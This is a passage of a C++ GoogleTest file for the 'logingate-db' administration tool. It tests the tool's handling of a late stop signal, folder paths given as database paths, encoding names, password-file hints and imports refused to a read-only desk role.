        EXPECT_TRUE(r.all().contains(down)) << r.all().toStdString();
        // Advice about passwords or the server's access rules would be misleading: no server has
        // said anything yet. The sentence about the port must be there for all commands, whichever
        // stream they use for it.
        EXPECT_FALSE(r.all().contains(QStringLiteral("pg_hba.conf"))) << r.all().toStdString();
        EXPECT_EQ(r.err.contains(alias), c.aliasHint) << r.err.toStdString();
    }
}

// A stop signal that comes once the commit has begun cannot undo it: the import says that it is
// written and that the signal came too late, and ends as an import that is in.
TEST_P(AdminTest, AStopAfterTheCommitBeganIsSaid)
{
    init();
    const QString file = writeFile(*fixture, QStringLiteral("u.csv"), "姓名,学生证号,等级\nfresh,F1,1\n");
    // The pause point "committed" lies where the commit can no longer be called back. The signal
    // is pending when the tool resumes. Saying "nothing was written" now would lead an
    // administrator to import again, so the status is 0 and the message says that the signal came
    // too late.
    PausedTool p({QStringLiteral("import"), file}, QStringLiteral("committed"));
    ASSERT_TRUE(p.paused());
    p.signal(SIGINT);
    p.resume();
    const ToolRun r = p.finish();
    EXPECT_EQ(r.status, 0) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("imported 1 row(s) into user_info of "))) << r.out.toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db import: the import is written: the stop signal (SIGINT) came after "
                                              "the commit had begun\n")))
        << r.err.toStdString();
    EXPECT_FALSE(r.err.contains(QStringLiteral("nothing was written"))) << r.err.toStdString();
    EXPECT_EQ(lookUp(QStringLiteral("fresh")), u"F1");
}

// An alias whose path names a folder: check and init name the folder and a file in it, and init
// makes nothing.
TEST(AdminTool, APathThatIsAFolderIsToldToNameAFile)
{
    SqliteFixture f;
    const QString folder = f.dir() + QStringLiteral("/data");
    ASSERT_TRUE(QDir().mkdir(folder));
    // The path is an existing folder, an easy mistake for somebody who thinks of a database as a
    // place. The hint is built from the settings file's name and the folder's, and proposes a file
    // in it, so that it can be followed as it stands.
    f.writeAliases(QStringLiteral("[book]\ndriver = sqlite\npath = data\n"));
    const QString hint = QStringLiteral("hint: check the path in %1: it names the folder %2; name a file in that folder (path = "
                                        "%2/book.db), which \"logingate-db init book\" then creates\n")
                             .arg(f.aliasesFile(), folder);
    const ToolRun check = tool({QStringLiteral("check")});
    EXPECT_EQ(check.status, 1) << check.all().toStdString();
    EXPECT_TRUE(check.out.contains(hint)) << check.out.toStdString();
    const ToolRun init = tool({QStringLiteral("init")});
    EXPECT_EQ(init.status, 1) << init.all().toStdString();
    EXPECT_TRUE(init.err.contains(QStringLiteral("logingate-db init: path names the folder %1, and a SQLite database is a file\n")
                                      .arg(folder)))
        << init.err.toStdString();
    // All three commands give the same hint, check as a line of its own and the other two behind
    // their names. The folder is looked at before import runs: init must not have put a file of
    // its own choosing there.
    EXPECT_TRUE(init.err.contains(QStringLiteral("logingate-db init: ") + hint)) << init.err.toStdString();
    EXPECT_TRUE(QDir(folder).isEmpty());
    const ToolRun import = tool({QStringLiteral("import"), writeFile(f, QStringLiteral("r.csv"), "姓名,学生证号,等级\nbob,B-1,1\n")});
    EXPECT_EQ(import.status, 1) << import.all().toStdString();
    EXPECT_TRUE(import.err.contains(QStringLiteral("logingate-db import: ") + hint)) << import.err.toStdString();
}

// Every name of the one list of encodings, in any case, for import and export alike; any other
// is refused with the list.
TEST(AdminTool, OneListOfEncodings)
{
    SqliteFixture f;
    f.exec(UserTable);
    // The name has the character that GB18030 has and GBK lacks. A list in which "gbk" or "gb2312"
    // meant the narrower encoding would lose it, so the aliases are shown to mean the wide one by
    // the result and not just by being accepted.
    const QString text = QStringLiteral("姓名,学生证号,等级\n刘䶮,N-1,1\n");
    const QByteArray utf8 = text.toUtf8(), gb18030 = QStringEncoder("GB18030").encode(text);
    const std::vector<std::pair<QString, QByteArray>> names = {
        {QStringLiteral("utf-8"), utf8},     {QStringLiteral("UTF8"), utf8},      {QStringLiteral("gb18030"), gb18030},
        {QStringLiteral("GBK"), gb18030},    {QStringLiteral("cp936"), gb18030},  {QStringLiteral("Gb2312"), gb18030},
    };
    for (const auto &[name, bytes] : names) {
        SCOPED_TRACE(name.toStdString());
        const QString roster = writeFile(f, QStringLiteral("roster.csv"), bytes);
        // --sync, because each round imports the same record: a plain import would be refused from
        // the second one on. The lookup after it reads the name as the gate does, whichever
        // encoding brought it in.
        const ToolRun in = tool({QStringLiteral("import"), roster, QStringLiteral("--sync"), QStringLiteral("--encoding=") + name});
        EXPECT_EQ(in.status, 0) << in.all().toStdString();
        EXPECT_EQ(lookUp(QStringLiteral("刘䶮")), u"N-1");
        const QString out = f.dir() + QStringLiteral("/out.csv");
        const ToolRun ex = tool({QStringLiteral("export"), out, QStringLiteral("--force"), QStringLiteral("--encoding"), name});
        EXPECT_EQ(ex.status, 0) << ex.all().toStdString();
        QFile written(out);
        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
        // Compares the record's line without the header and the last newline: mid() starts one
        // after the first newline and is two shorter than the rest would be with both line ends.
        // The header is left out because an export in UTF-8 has a byte-order mark before it, which
        // the bytes written above do not have.
        EXPECT_TRUE(written.readAll().contains(bytes.mid(bytes.indexOf('\n') + 1, bytes.size() - bytes.indexOf('\n') - 2)));
    }
    for (const char *command : {"import", "export"}) {
        const ToolRun r = tool({QString::fromLatin1(command), f.dir() + QStringLiteral("/x.csv"), QStringLiteral("--encoding"),
                                QStringLiteral("latin1")});
        // An unknown encoding is wrong usage, with status 2, before any file is opened: x.csv does
        // not exist, and the message says nothing of that. The list in the message and the one in
        // the help have to agree with the names tried above.
        EXPECT_EQ(r.status, 2);
        EXPECT_TRUE(r.err.startsWith(QStringLiteral("logingate-db: unknown encoding latin1: --encoding takes utf-8 (or utf8) or "
                                                    "gb18030 (or gbk, cp936, gb2312, read as gb18030)\n")))
            << r.err.toStdString();
        const ToolRun help = tool({QString::fromLatin1(command), QStringLiteral("--help")});
        EXPECT_TRUE(help.out.contains(QStringLiteral("--encoding is utf-8 (the default; utf8 too) or gb18030, which also reads "
                                                     "and writes what\nis named gbk, cp936 or gb2312")))
            << help.out.toStdString();
    }
}

// No password for a server: the hint gives the password file's line that matches, with the host
// as the settings name it (libpq says the address it connected to); with that line, the same
// check gets in.
TEST(AdminTool, NoPasswordGivesThePasswordFileLine)
{
    REQUIRE_PG(f);
    // A home without a .pgpass, so that libpq finds no password: neither there nor in the
    // settings, which leave it out. A password file of the user who runs the tests would otherwise
    // let the tool in.
    const QString home = f->dir() + QStringLiteral("/home");
    ASSERT_TRUE(QDir().mkpath(home));
    const QString role = QString::fromStdString(f->role());
    // hostaddr gives the address that is connected to, host the name by which the password file is
    // searched. They are made to differ, since a line with the address in place of "localhost"
    // would look right and not match.
    f->writeAliases(QStringLiteral("[book]\ndriver = postgresql\nhost = localhost\nhostaddr = %1\nport = %2\ndbname = postgres\n"
                                   "user = %3\nsslmode = disable\n")
                        .arg(QString::fromStdString(PgServer::primary().host), QString::fromStdString(PgServer::port()), role));
    const QString line = QStringLiteral("localhost:%1:postgres:%2:PASSWORD").arg(QString::fromStdString(PgServer::port()), role);
    const ToolRun r = tool({QStringLiteral("check")}, {QStringLiteral("HOME=") + home});
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("fe_sendauth: no password supplied"))) << r.out.toStdString();
    EXPECT_TRUE(r.out.contains(QStringLiteral("; the line that matches is %1 (PASSWORD stands for the role's password)").arg(line)))
        << r.out.toStdString();
    QFile pgpass(home + QStringLiteral("/.pgpass"));
    ASSERT_TRUE(pgpass.open(QIODevice::WriteOnly));
    // The line from the hint, with the role's password in place of the word, is written to the
    // file just as an administrator would do it. If the hint had a field wrong, the second check
    // could not connect, so the advice is tested by being followed.
    pgpass.write(QString(line).replace(QStringLiteral("PASSWORD"), QString::fromStdString(f->password())).toUtf8() + '\n');
    pgpass.close();
    // libpq ignores a password file that the group or others may read, so the mode has to be 0600
    // before the check is run.
    ASSERT_TRUE(pgpass.setPermissions(QFile::ReadOwner | QFile::WriteOwner));
    const ToolRun in = tool({QStringLiteral("check")}, {QStringLiteral("HOME=") + home});
    EXPECT_TRUE(in.out.contains(QStringLiteral("\nconnect   ok"))) << in.all().toStdString();
}

// Under the system file, a write through the desks' alias without a password names the
// administrator's alias beside it, and that alias's password file line.
TEST(AdminTool, NoPasswordForTheDesksAliasNamesTheAdministrators)
{
    REQUIRE_PG(f);
    QTemporaryDir dir;
    const QString etc = dir.filePath(QStringLiteral("etc")), home = dir.filePath(QStringLiteral("home"));
    ASSERT_TRUE(QDir().mkpath(etc) && QDir().mkpath(home));
    // Both aliases lead to the same server and differ in their user alone. Neither has a password,
    // so the import is refused at the connection, and it depends on the hint whether the
    // administrator is sent to the right one of the two.
    const QString where = QStringLiteral("driver = postgresql\nhost = localhost\nhostaddr = %1\nport = %2\ndbname = postgres\n"
                                         "sslmode = disable\n")
                              .arg(QString::fromStdString(PgServer::primary().host), QString::fromStdString(PgServer::port()));
    QFile settings(etc + QStringLiteral("/aliases.ini"));
    ASSERT_TRUE(settings.open(QIODevice::WriteOnly));
    settings.write((QStringLiteral("[logingate]\nuser_settings = ignore\n\n[book]\n") + where + QStringLiteral("user = gate\n\n[book_admin]\n")
                    + where + QStringLiteral("user = %1\n").arg(QString::fromStdString(f->role())))
                       .toUtf8());
    settings.close();
    // The roster itself is sound. It lies in the fixture's folder, which can still be reached in
    // the namespace, as nothing but /etc/logingate is replaced there.
    const QString roster = writeFile(*f, QStringLiteral("roster.csv"), "姓名,学生证号,等级\nbob,Bob-77,5\n");
    const ToolRun r = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), roster},
                                         {QStringLiteral("HOME=") + home, QStringLiteral("LOGINGATE_ALIASES=")});
    if (r.status == 77) {
        if (qEnvironmentVariable("CI") == u"true")
            FAIL() << "CI is set, and no mount namespace can be made: " << r.err.toStdString();
        GTEST_SKIP() << "no mount namespace can be made here";
    }
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    const QString port = QString::fromStdString(PgServer::port());
    // Two lines for a password file are expected, which differ in the role: first the one for the
    // alias that was used, then the one for [book_admin], with the advice to write through that.
    // Filling in the first would let the administrator connect as the desks' role, which may not
    // write.
    EXPECT_TRUE(r.err.contains(QStringLiteral("the line that matches is localhost:%1:postgres:gate:PASSWORD").arg(port)))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral(". [book] is the alias of the login gate and of the desks' role, which only reads; "
                                              "write as the administrator through [book_admin] of /etc/logingate/aliases.ini: "
                                              "logingate-db import FILE book_admin, with its password in your own ~/.pgpass; "
                                              "the line that matches is localhost:%1:postgres:%2:PASSWORD")
                                   .arg(port, QString::fromStdString(f->role()))))
        << r.err.toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("nothing was written\n"))) << r.err.toStdString();
}

// An import through the desks' alias, whose role may only read, says what it may and what it
// may not, and, to whoever runs it (root as well), to write through the administrator's alias.
TEST(AdminTool, ImportThroughTheDesksReadOnlyRoleSaysWhatRefuses)
{
    REQUIRE_PG(f);
    f->exec(UserTable);
    // A role like that of the desks: it may connect and read, and has a password in the settings.
    // The connection thus succeeds and the refusal comes from its privileges, unlike in the test
    // above, where it came from the missing password.
    const DeskRole desk(*f);
    QTemporaryDir dir;
    const QString etc = dir.filePath(QStringLiteral("etc"));
    ASSERT_TRUE(QDir().mkpath(etc));
    const QString where = QStringLiteral("driver = postgresql\nhostaddr = %1\nport = %2\ndbname = postgres\nsslmode = disable\n")
                              .arg(QString::fromStdString(PgServer::primary().host), QString::fromStdString(PgServer::port()));
    QFile settings(etc + QStringLiteral("/aliases.ini"));
    ASSERT_TRUE(settings.open(QIODevice::WriteOnly));
    // [book_admin] has no password here, and none is needed: the tool is to name that alias from
    // the settings file, not to connect through it. HOME leads nowhere, so that no file of the
    // user's can add one.
    settings.write((QStringLiteral("[logingate]\nuser_settings = ignore\n\n[book]\n") + where
                    + QStringLiteral("user = %1\npassword = %2\n\n[book_admin]\n")
                          .arg(QString::fromStdString(desk.role()), QString::fromStdString(desk.password()))
                    + where + QStringLiteral("user = %1\n").arg(QString::fromStdString(f->role())))
                       .toUtf8());
    settings.close();
    const QString roster = writeFile(*f, QStringLiteral("roster.csv"), "姓名,学生证号,等级\nbob,Bob-77,5\n");
    const ToolRun r = withSystemSettings(etc, QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), roster},
                                         {QStringLiteral("HOME=/nonexistent"), QStringLiteral("LOGINGATE_ALIASES=")});
    if (r.status == 77) {
        if (qEnvironmentVariable("CI") == u"true")
            FAIL() << "CI is set, and no mount namespace can be made: " << r.err.toStdString();
        GTEST_SKIP() << "no mount namespace can be made here";
    }
    EXPECT_EQ(r.status, 1) << r.all().toStdString();
    const QString role = QString::fromStdString(desk.role());
    // The first sentence says what the role can do as well as what it lacks, since "may not read"
    // would send the reader after the wrong fault. The second says not to give it more. The word
    // GRANT must not occur: following it would let each desk change the roster that it is checked
    // against.
    EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db import: the role %1 may read user_info, but not add to it (it lacks "
                                              "INSERT)\nlogingate-db import: hint: %1 is the desks' role, which only reads: "
                                              "give it nothing more; write as the administrator through [book_admin] of "
                                              "/etc/logingate/aliases.ini: logingate-db import FILE book_admin")
                                   .arg(role)))
        << r.err.toStdString();
    EXPECT_FALSE(r.err.contains(QStringLiteral("may not read"))) << r.err.toStdString();
    EXPECT_FALSE(r.err.contains(QStringLiteral("GRANT"))) << r.err.toStdString();
    EXPECT_TRUE(r.err.endsWith(QStringLiteral("nothing was written\n"))) << r.err.toStdString();
}

} // namespace
